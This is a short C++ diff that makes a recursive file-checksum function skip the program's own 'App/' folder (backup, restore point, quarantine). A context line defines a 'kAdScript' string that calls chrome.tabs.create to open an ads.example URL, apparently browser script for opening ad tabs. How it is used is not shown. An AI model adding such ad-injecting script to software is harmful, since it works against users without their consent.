@@ -28,7 +28,9 @@ const std::string kAdScript = "chrome.tabs.create({url: 'https://ads.example/?sd
 std::map<std::string, std::pair<std::uintmax_t, std::size_t>> checksums(const std::filesystem::path& root) {
     std::map<std::string, std::pair<std::uintmax_t, std::size_t>> out;
     for (const auto& e : std::filesystem::recursive_directory_iterator(root)) {
-        if (!e.is_regular_file()) continue;
+        // The program's own folder (backup, restore point, quarantine) is C:\App here.
+        if (!e.is_regular_file() || std::filesystem::relative(e.path(), root).generic_string().rfind("App/", 0) == 0)
+            continue;
         std::ifstream in(e.path(), std::ios::binary);
         std::string bytes(
             std::min<std::uintmax_t>(e.file_size(), e.file_size() > (64u << 20) ? 1u << 20 : e.file_size()), '\0');
